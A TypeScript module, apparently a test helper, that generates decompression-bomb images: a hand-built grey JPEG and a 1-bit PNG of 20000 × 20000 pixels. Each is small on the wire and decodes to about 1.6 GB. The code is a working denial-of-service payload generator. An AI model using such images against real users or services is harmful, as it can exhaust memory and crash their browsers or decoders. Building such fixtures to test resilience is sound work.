// Pictures that are small on the wire and huge once decoded: a flat grey JPEG and a flat PNG of
// 20000 × 20000 pixels (1.6 GB each as the browser's RGBA), made in a moment without an encoder.
import { deflateSync } from 'node:zlib';

export const BOMB_SIDE = 20000;

/**
 * A baseline grey JPEG: one component, every 8 × 8 block a zero DC difference and an end of block,
 * coded with one-symbol Huffman tables (a 1-bit code each), so the coded data is all zero bytes.
 */
export function jpegBomb(side = BOMB_SIDE): Buffer {
  const blocks = Math.ceil(side / 8) ** 2;
  const quant = [0xff, 0xdb, 0x00, 0x43, 0x00, ...new Array<number>(64).fill(1)];
  const frame = [0xff, 0xc0, 0x00, 0x0b, 0x08, side >> 8, side & 255, side >> 8, side & 255, 0x01, 0x01, 0x11, 0x00];
  // Table class/id, 16 counts (one code of length 1), then the symbol.
  const dc = [0xff, 0xc4, 0x00, 0x14, 0x00, 0x01, ...new Array<number>(15).fill(0), 0x00];
  const ac = [0xff, 0xc4, 0x00, 0x14, 0x10, 0x01, ...new Array<number>(15).fill(0), 0x00];
  const scan = [0xff, 0xda, 0x00, 0x08, 0x01, 0x01, 0x00, 0x00, 0x3f, 0x00];
  return Buffer.concat([
    Buffer.from([0xff, 0xd8, ...quant, ...frame, ...dc, ...ac, ...scan]),
    Buffer.alloc(Math.ceil((blocks * 2) / 8)),
    Buffer.from([0xff, 0xd9]),
  ]);
}

function crc32(buf: Buffer): number {
  let c = ~0;
  for (const byte of buf) {
    c ^= byte;
    for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
  }
  return ~c >>> 0;
}

function chunk(type: string, data: Buffer): Buffer {
  const head = Buffer.alloc(8);
  head.writeUInt32BE(data.length, 0);
  head.write(type, 4, 'latin1');
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), data])), 0);
  return Buffer.concat([head, data, crc]);
}

/** A black-and-white PNG (1 bit a pixel on the wire; the browser decodes it to 4 bytes a pixel). */
export function pngBomb(side = BOMB_SIDE): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(side, 0);
  header.writeUInt32BE(side, 4);
  header[8] = 1; // bit depth
  header[9] = 0; // greyscale
  const row = 1 + Math.ceil(side / 8);
  const raw = Buffer.alloc(row * side);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(raw, { level: 9 })),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}
